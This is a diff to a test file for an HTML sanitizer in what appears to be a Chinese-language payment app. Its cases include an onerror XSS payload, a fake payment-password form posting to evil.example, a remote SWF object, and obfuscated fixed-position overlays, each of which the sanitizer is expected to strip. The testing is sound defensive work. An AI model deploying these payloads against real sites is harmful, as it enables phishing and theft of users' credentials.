@@ -14,11 +14,30 @@ const CASES: Array<[string, string]> = [
   ['<object data="https://evil.example/x.swf"></object>费率0.6%', '费率0.6%'],
   ['<b>仅限</b><img src=x onerror=alert(1)//>', '<b>仅限</b><img src="x">'],
   ['', ''],
+  // Nothing that could pass for the app: no form controls, style sheets or pinned overlays.
+  ['<form action="https://evil.example/pay" method="post"><p>请输入支付密码</p><input type="password" name="pwd"><button>确定</button></form>', '<p>请输入支付密码</p>'],
+  ['<textarea>备注</textarea><select><option>一</option></select>说明', '说明'],
+  ['<style>.van-button{display:none}</style>公告', '公告'],
+  ['<div style="POSITION:FIXED">全屏</div>', '<div>全屏</div>'],
+  ['<div style="posi\\tion: fixed">全屏</div>', '<div>全屏</div>'],
+  ['<div style="position:/**/fixed">全屏</div>', '<div>全屏</div>'],
+  ['<div style="position: relative; color: red">相对</div>', '<div style="position: relative; color: red">相对</div>'],
+  ['<a href="https://lumora.example/help" formaction="https://evil.example">说明</a>', '<a href="https://lumora.example/help">说明</a>'],
 ]
 
 describe('sanitizeHtml', () => {
   it.each(CASES)('%s → %s', (dirty, clean) => {
     expect(sanitizeHtml(dirty)).toBe(clean)
+  })
+
+  it.each([
+    '<div style="position:fixed;inset:0;z-index:9999;background:#fff">中奖了</div>',
+    '<div style="position: sticky; top: 0">中奖了</div>',
+    '<div style="color:red;position:-webkit-sticky">中奖了</div>',
+  ])('keeps the text and the other declarations of %s, without its pinned position', (dirty) => {
+    const clean = sanitizeHtml(dirty)
+    expect(clean).not.toMatch(/position|fixed|sticky/i)
+    expect(clean).toMatch(/^<div( style="[^"]+")?>中奖了<\/div>$/)
   })
 
   it.each([null, undefined])('%s gives an empty text', (value) => {
